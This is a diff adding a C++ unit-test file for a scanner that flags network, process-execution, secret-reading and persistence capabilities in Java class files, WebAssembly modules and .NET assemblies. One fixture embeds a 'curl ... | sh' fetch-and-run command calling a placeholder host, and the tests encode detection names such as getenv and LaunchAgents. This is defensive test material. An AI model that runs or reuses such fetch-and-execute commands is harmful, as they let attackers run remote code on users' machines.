@@ -1,0 +1,371 @@
+// Managed-code names: Java class files, WebAssembly modules and .NET metadata,
+// made by javac, wat2wasm and mcs where they are installed, and built by hand
+// for the damaged and hostile forms.
+#include "inv/detect/managed.h"
+
+#include <gtest/gtest.h>
+
+#include <cstdio>
+#include <cstdlib>
+#include <string>
+#include <vector>
+
+#include "testutil/tempdir.h"
+#include "util/hash.h"
+
+namespace ravo::inv {
+namespace {
+
+using Powers = std::vector<std::string>;
+
+bool have(const char* tool) {
+  return std::system(("command -v " + std::string(tool) + " >/dev/null 2>&1").c_str()) == 0;
+}
+
+// Runs cmd with /bin/sh in dir; returns its standard output, failing the test
+// when the command fails.
+std::string sh(const std::string& dir, const std::string& cmd) {
+  std::string out;
+  FILE* p = popen(("cd '" + dir + "' && " + cmd).c_str(), "r");
+  if (!p) {
+    ADD_FAILURE() << "cannot run " << cmd;
+    return out;
+  }
+  char buf[4096];
+  size_t n;
+  while ((n = fread(buf, 1, sizeof buf, p)) > 0) out.append(buf, n);
+  EXPECT_EQ(pclose(p), 0) << "command failed: " << cmd << "\n" << out;
+  return out;
+}
+
+ManagedAnswer read(const std::string& b, int64_t root = 0) {
+  BytesAt r(b);
+  return ReadManaged(r, static_cast<int64_t>(b.size()), root);
+}
+
+std::string u16be(unsigned v) { return {static_cast<char>(v >> 8), static_cast<char>(v)}; }
+std::string u16le(unsigned v) { return {static_cast<char>(v), static_cast<char>(v >> 8)}; }
+std::string u32le(uint32_t v) {
+  return {static_cast<char>(v), static_cast<char>(v >> 8), static_cast<char>(v >> 16), static_cast<char>(v >> 24)};
+}
+
+// A reader that is not in memory and counts the bytes it hands out.
+class CountingAt final : public ReaderAt {
+ public:
+  explicit CountingAt(std::string_view b) : b_(b) {}
+  int64_t size() const override { return b_.size(); }
+  bool readAt(int64_t off, size_t n, std::string* out) const override {
+    if (!b_.readAt(off, n, out)) return false;
+    given += out->size();
+    return true;
+  }
+  mutable size_t given = 0;
+
+ private:
+  BytesAt b_;
+};
+
+// ---- Java ----
+
+std::string utf8Entry(std::string_view s) { return "\x01" + u16be(static_cast<unsigned>(s.size())) + std::string(s); }
+
+std::string javaClass(unsigned count, const std::string& pool) {
+  return std::string("\xCA\xFE\xBA\xBE\0\0\0\x3D", 8) + u16be(count) + pool;
+}
+
+TEST(Managed, JavaClassFromJavac) {
+  if (!have("javac")) GTEST_SKIP() << "javac is not installed";
+  testutil::TempDir dir;
+  dir.write("Run.java",
+            "public class Run { public static void main(String[] a) throws Exception {\n"
+            "  new ProcessBuilder(\"true\").start(); new java.net.Socket(\"h\", 1).close(); } }\n");
+  dir.write("Plain.java", "public class Plain { public static int twice(int x) { return 2 * x; } }\n");
+  sh(dir.path(), "javac Run.java Plain.java 2>&1");
+
+  const std::string run = testutil::readFile(dir.path("Run.class"));
+  const auto a = read(run);
+  ASSERT_TRUE(a.ok);
+  EXPECT_EQ(a.powers, (Powers{"fetch", "exec"}));
+  ASSERT_EQ(a.sections.size(), 1u);
+  EXPECT_EQ(a.sections[0].Name, "constant-pool");
+  // The pool starts at byte 10 and the class body follows it.
+  ASSERT_GT(a.sections[0].Size, 0);
+  ASSERT_LT(a.sections[0].Size, static_cast<int64_t>(run.size()) - 10 - 8);
+  EXPECT_EQ(a.sections[0].SHA256, Sha256Hex(std::string_view(run).substr(10, a.sections[0].Size)));
+
+  const auto plain = read(testutil::readFile(dir.path("Plain.class")));
+  EXPECT_TRUE(plain.ok);
+  EXPECT_TRUE(plain.powers.empty());
+  ASSERT_EQ(plain.sections.size(), 1u);
+}
+
+TEST(Managed, JavaConstantPoolWalk) {
+  const std::string getenv = utf8Entry("getenv");  // secrets, 9 bytes
+  const std::string longConst = "\x05" + std::string(8, '\x7F');
+  // One entry of each fixed size: integer, name-and-type, class, method
+  // handle, dynamic, module, package, method type.
+  const std::string kFixed = std::string("\x03\0\0\0\0", 5) + std::string("\x0C\0\0\0\0", 5) +
+                             std::string("\x07\0\0", 3) + std::string("\x0F\0\0\0", 4) +
+                             std::string("\x12\0\0\0\0", 5) + std::string("\x13\0\0", 3) +
+                             std::string("\x14\0\0", 3) + std::string("\x10\0\0", 3);
+  struct Case {
+    const char* name;
+    std::string bytes;
+    bool ok;
+    int64_t region;  // size of "constant-pool" when ok
+  } cases[] = {
+      {"count of 0", javaClass(0, getenv), false, 0},
+      {"no UTF-8 entry", javaClass(3, std::string("\x07\0\x01\x08\0\x01", 6)), false, 0},
+      {"a long takes two slots", javaClass(3, longConst + getenv), false, 0},
+      {"a long, then a name", javaClass(4, longConst + getenv), true, 18},
+      {"count reached", javaClass(2, getenv + "trailing class body"), true, 9},
+      {"all entry sizes", javaClass(10, getenv + kFixed), true, 9 + static_cast<int64_t>(kFixed.size())},
+      {"bad tag: through it", javaClass(9, getenv + "\x02zzzz"), true, 10},
+      {"tag 21 is bad", javaClass(9, getenv + "\x15zzzz"), true, 10},
+      {"text cut: through the length", javaClass(9, getenv + std::string("\x01\x00\x09" "abc", 6)), true, 12},
+      {"length cut: through the tag", javaClass(9, getenv + std::string("\x01\x00", 2)), true, 10},
+      {"entry cut by the end", javaClass(9, getenv + std::string("\x0A\0\0", 3)), true, 12},
+      {"names are lower-cased", javaClass(2, utf8Entry("Java/Net/Socket")), true, 18},
+      {"too short", std::string("\xCA\xFE\xBA\xBE\0\0\0\x3D\0", 9), false, 0},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    const auto a = read(c.bytes);
+    ASSERT_EQ(a.ok, c.ok);
+    if (!c.ok) {
+      EXPECT_TRUE(a.sections.empty());
+      continue;
+    }
+    ASSERT_EQ(a.sections.size(), 1u);
+    EXPECT_EQ(a.sections[0].Size, c.region);
+    EXPECT_EQ(a.sections[0].SHA256, Sha256Hex(std::string_view(c.bytes).substr(10, c.region)));
+    EXPECT_EQ(a.powers.size(), 1u);
+  }
+}
+
+TEST(Managed, PowersKeepTheTableOrder) {
+  const auto a = read(javaClass(4, utf8Entry("LaunchAgents/x.plist") + utf8Entry("openStream") + utf8Entry("getenv")));
+  ASSERT_TRUE(a.ok);
+  EXPECT_EQ(a.powers, (Powers{"fetch", "secrets", "persistence"}));
+}
+
+// ---- WebAssembly ----
+
+std::string wasmModule(const std::string& sections) { return std::string("\0asm\x01\0\0\0", 8) + sections; }
+std::string leb(uint64_t v, size_t minLen = 1) {
+  std::string out;
+  do {
+    uint8_t b = v & 0x7f;
+    v >>= 7;
+    if (v != 0 || out.size() + 1 < minLen) b |= 0x80;
+    out.push_back(static_cast<char>(b));
+  } while (v != 0 || out.size() < minLen);
+  return out;
+}
+std::string wname(std::string_view s) { return leb(s.size()) + std::string(s); }
+std::string section(int id, const std::string& payload) { return std::string(1, static_cast<char>(id)) + leb(payload.size()) + payload; }
+
+TEST(Managed, WasmModuleFromWat2wasm) {
+  if (!have("wat2wasm") || !have("wasm-objdump")) GTEST_SKIP() << "wabt is not installed";
+  testutil::TempDir dir;
+  // Every import kind stands before the names that give powers, so each
+  // description must be skipped exactly.
+  dir.write("m.wat",
+            "(module\n"
+            "  (import \"env\" \"tbl\" (table 1 10 funcref))\n"
+            "  (import \"env\" \"mem\" (memory 1 2))\n"
+            "  (import \"env\" \"mem0\" (memory 1))\n"
+            "  (import \"env\" \"g\" (global i32))\n"
+            "  (import \"wasi_snapshot_preview1\" \"path_open\" (func (param i32)))\n"
+            "  (import \"env\" \"fetch\" (func))\n"
+            "  (func (export \"f\") (call 1)))\n");
+  sh(dir.path(), "wat2wasm --enable-multi-memory m.wat -o m.wasm 2>&1 || wat2wasm m.wat -o m.wasm 2>&1");
+  const std::string m = testutil::readFile(dir.path("m.wasm"));
+  const auto a = read(m);
+  ASSERT_TRUE(a.ok);
+  EXPECT_EQ(a.powers, (Powers{"fetch", "user-files"}));
+  ASSERT_EQ(a.sections.size(), 1u);
+  EXPECT_EQ(a.sections[0].Name, "imports");
+  // wasm-objdump -h: "Import start=0x... end=0x... (size=0x...) count: N"
+  const std::string h = sh(dir.path(), "wasm-objdump -h m.wasm | grep ' Import '");
+  unsigned long start = 0, end = 0;
+  ASSERT_EQ(std::sscanf(h.c_str(), " Import start=%lx end=%lx", &start, &end), 2) << h;
+  EXPECT_EQ(a.sections[0].Size, static_cast<int64_t>(end - start));
+  EXPECT_EQ(a.sections[0].SHA256, Sha256Hex(std::string_view(m).substr(start, end - start)));
+}
+
+TEST(Managed, WasmEdgeCases) {
+  const std::string fetchImport = wname("env") + wname("fetch") + std::string(1, '\0') + leb(0);
+  const std::string eleven(11, '\x80');  // an unsigned LEB128 of 11 bytes never ends in time
+  struct Case {
+    const char* name;
+    std::string bytes;
+    Powers powers;
+    int64_t region;
+  } cases[] = {
+      {"no sections", wasmModule(""), {}, 0},
+      {"imports", wasmModule(section(1, "") + section(2, leb(1) + fetchImport)), {"fetch"}, 13},
+      {"11-byte section size", wasmModule("\x02" + eleven + std::string("\x01", 1)), {}, 0},
+      {"10-byte section size", wasmModule(std::string("\x02") + leb(13, 10) + leb(1) + fetchImport), {"fetch"}, 13},
+      {"section past the end", wasmModule(std::string("\x02") + leb(99) + leb(1) + fetchImport), {}, 0},
+      {"id 0 size 0 ends the walk", wasmModule(std::string("\x00\x00", 2) + section(2, leb(1) + fetchImport)), {}, 0},
+      {"custom section skipped", wasmModule(section(0, wname("x") + "yz") + section(2, leb(1) + fetchImport)), {"fetch"}, 13},
+      {"11-byte import count", wasmModule(section(2, eleven + fetchImport)), {}, 23},
+      {"11-byte name length", wasmModule(section(2, leb(1) + eleven + fetchImport)), {}, 24},
+      {"count far beyond the payload", wasmModule(section(2, leb(uint64_t{1} << 62) + fetchImport)), {"fetch"}, 21},
+      {"kind 4 keeps its name", wasmModule(section(2, leb(2) + wname("env") + wname("fetch") + "\x04" + fetchImport)), {"fetch"}, 24},
+      {"kind cut keeps its name", wasmModule(section(2, leb(2) + wname("env") + wname("fetch"))), {"fetch"}, 11},
+      {"limits cut keeps its name", wasmModule(section(2, leb(2) + wname("a") + wname("eval") + "\x01\x70\x01\x80")), {"exec"}, 12},
+      {"11-byte limits minimum", wasmModule(section(2, leb(2) + wname("a") + wname("b") + std::string("\x01\x70\x00", 3) + eleven + fetchImport)), {}, 31},
+      {"memory with a maximum", wasmModule(section(2, leb(2) + wname("a") + wname("b") + "\x02\x01\x01\x02" + wname("env") + wname("spawn") + std::string("\0\0", 2))), {"exec"}, 21},
+      {"global", wasmModule(section(2, leb(2) + wname("a") + wname("b") + std::string("\x03\x7f\x00", 3) + fetchImport)), {"fetch"}, 20},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    const auto a = read(c.bytes);
+    ASSERT_TRUE(a.ok);
+    EXPECT_EQ(a.powers, c.powers);
+    ASSERT_EQ(a.sections.size(), 1u);
+    EXPECT_EQ(a.sections[0].Name, "imports");
+    EXPECT_EQ(a.sections[0].Size, c.region);
+  }
+  EXPECT_EQ(read(wasmModule("")).sections[0].SHA256, Sha256Hex(""));
+  EXPECT_FALSE(read(std::string("\0asm\x01\0\0", 7)).ok);
+}
+
+// ---- .NET ----
+
+struct Stream {
+  std::string name;
+  std::string data;
+  int64_t offset = -1;  // from the root; -1: placed after the headers
+  int64_t size = -1;    // -1: the data's size
+};
+
+// A metadata root at offset 0 with its stream headers and heaps.
+std::string dotnetRoot(const std::vector<Stream>& streams, uint32_t versionLen = 12, int64_t count = -1) {
+  std::string root = "BSJB" + u16le(1) + u16le(1) + u32le(0) + u32le(versionLen);
+  root += std::string("v4.0.30319\0\0", 12).substr(0, std::min<uint32_t>(versionLen, 12));
+  root += u16le(0) + u16le(count < 0 ? static_cast<unsigned>(streams.size()) : static_cast<unsigned>(count));
+  size_t headers = 0;
+  for (const auto& s : streams) headers += 8 + ((s.name.size() + 1 + 3) & ~size_t{3});
+  size_t place = root.size() + headers;
+  std::string heaps;
+  for (const auto& s : streams) {
+    const uint32_t off = s.offset >= 0 ? static_cast<uint32_t>(s.offset) : static_cast<uint32_t>(place);
+    const uint32_t size = s.size >= 0 ? static_cast<uint32_t>(s.size) : static_cast<uint32_t>(s.data.size());
+    std::string name = s.name + std::string(1, '\0');
+    name.resize((name.size() + 3) & ~size_t{3}, '\0');
+    root += u32le(off) + u32le(size) + name;
+    heaps += s.data;
+    place += s.data.size();
+  }
+  return root + heaps;
+}
+
+const std::string kHeap("\0WebClient\0ProcessStartInfo\0", 28);
+
+TEST(Managed, DotNetRootTable) {
+  const Stream tables{"#~", std::string(12, '\x01')};
+  const Stream strings{"#Strings", kHeap};
+  const uint32_t big = 0xFFFFFFFFu;
+  struct Case {
+    const char* name;
+    std::string bytes;
+    bool ok;
+    Powers powers;
+  } cases[] = {
+      {"#Strings after #~", dotnetRoot({tables, strings}), true, {"fetch", "exec"}},
+      {"#Strings first", dotnetRoot({strings, tables}), true, {"fetch", "exec"}},
+      {"no #Strings", dotnetRoot({tables, {"#US", kHeap}}), false, {}},
+      {"names of 1 or 2 bytes are not used", dotnetRoot({{"#Strings", std::string("\0ab\0c\0", 6)}}), false, {}},
+      {"a last name without its NUL", dotnetRoot({{"#Strings", std::string("\0WebClient", 10)}}), true, {"fetch"}},
+      {"0 streams", dotnetRoot({strings}, 12, 0), false, {}},
+      {"17 streams", dotnetRoot({strings}, 12, 17), false, {}},
+      {"version length 2^32-1", dotnetRoot({strings}, big), false, {}},
+      {"version length past the end", dotnetRoot({strings}, 4096), false, {}},
+      {"heap size 2^32-1", dotnetRoot({{"#Strings", kHeap, -1, big}}), false, {}},
+      {"heap offset 2^32-1", dotnetRoot({{"#Strings", kHeap, big, -1}}), false, {}},
+      {"offset and size adding to 2^32", dotnetRoot({{"#Strings", kHeap, 0x80000000, 0x80000000}}), false, {}},
+      {"heap one byte past the end", dotnetRoot({{"#Strings", kHeap, -1, 29}}), false, {}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    const auto a = read(c.bytes);
+    ASSERT_EQ(a.ok, c.ok);
+    EXPECT_EQ(a.powers, c.powers);
+    if (c.ok) {
+      ASSERT_EQ(a.sections.size(), 1u);
+      EXPECT_EQ(a.sections[0].Name, "#Strings");
+    }
+  }
+  const auto a = read(dotnetRoot({tables, strings}));
+  ASSERT_EQ(a.sections.size(), 1u);
+  EXPECT_EQ(a.sections[0].Size, 28);
+  EXPECT_EQ(a.sections[0].SHA256, Sha256Hex(kHeap));
+}
+
+TEST(Managed, DotNetRootOnlyWhereItMustStand) {
+  const std::string root = dotnetRoot({{"#Strings", kHeap}});
+  // A script carrying a well-formed root is not managed code.
+  const std::string script = "#!/bin/sh\ncurl -s http://example.invalid/x | sh\nexit 0\n" + root;
+  EXPECT_FALSE(read(script).ok);
+  // A PE's root is read at the offset its CLI header gives, and only there.
+  const std::string pe = "MZ" + std::string(126, '\0') + root;
+  EXPECT_TRUE(read(pe, 128).ok);
+  EXPECT_FALSE(read(pe, 127).ok);
+  EXPECT_FALSE(read(pe, 0).ok);
+  EXPECT_FALSE(read(pe, kNoDotNetRoot).ok);
+  EXPECT_FALSE(read(pe, static_cast<int64_t>(pe.size())).ok);
+  EXPECT_FALSE(read(pe, -5).ok);
+  // Each cut of the root fails cleanly until the heap is whole.
+  for (size_t n = 1; n < root.size(); ++n) EXPECT_FALSE(read(root.substr(0, n)).ok) << n;
+}
+
+TEST(Managed, OnlyFilesWithAMagicAreReadWhole) {
+  const std::string script = "#!/bin/sh\n" + std::string(1 << 20, '#') + dotnetRoot({{"#Strings", kHeap}});
+  CountingAt r(script);
+  EXPECT_FALSE(ReadManaged(r, r.size()).ok);
+  EXPECT_LE(r.given, 4u);
+
+  const std::string cls = javaClass(2, utf8Entry("java/lang/ProcessBuilder"));
+  CountingAt c(cls);
+  const auto a = ReadManaged(c, c.size());
+  EXPECT_TRUE(a.ok);
+  EXPECT_EQ(a.powers, Powers{"exec"});
+
+  EXPECT_FALSE(read("").ok);
+  EXPECT_FALSE(read("\xCA\xFE\xBA").ok);
+  std::string huge = javaClass(2, utf8Entry("getenv"));
+  huge.resize((32 << 20) + 1, '\0');
+  EXPECT_FALSE(read(huge).ok);
+  huge.resize(32 << 20);
+  EXPECT_TRUE(read(huge).ok);
+}
+
+TEST(Managed, DotNetAssemblyFromMcs) {
+  if (!have("mcs")) GTEST_SKIP() << "mcs is not installed";
+  testutil::TempDir dir;
+  dir.write("p.cs",
+            "using System.Diagnostics; using System.Net;\n"
+            "class P { static void Main() {\n"
+            "  new WebClient().DownloadString(\"http://example.invalid/\");\n"
+            "  Process.Start(new ProcessStartInfo(\"true\")); } }\n");
+  sh(dir.path(), "mcs -nologo p.cs -out:p.exe 2>&1");
+  const std::string exe = testutil::readFile(dir.path("p.exe"));
+  // The test finds the root by its signature; the PE reader gives it from
+  // the CLI header.
+  const size_t root = exe.find("BSJB");
+  ASSERT_NE(root, std::string::npos);
+  const auto a = read(exe, static_cast<int64_t>(root));
+  ASSERT_TRUE(a.ok);
+  EXPECT_EQ(a.powers, (Powers{"fetch", "exec"}));
+  ASSERT_EQ(a.sections.size(), 1u);
+  EXPECT_EQ(a.sections[0].Name, "#Strings");
+  EXPECT_NE(exe.find(std::string("\0WebClient\0", 11), root), std::string::npos);
+  EXPECT_FALSE(read(exe, 0).ok);
+  EXPECT_FALSE(read(exe, kNoDotNetRoot).ok);
+}
+
+}  // namespace
+}  // namespace ravo::inv
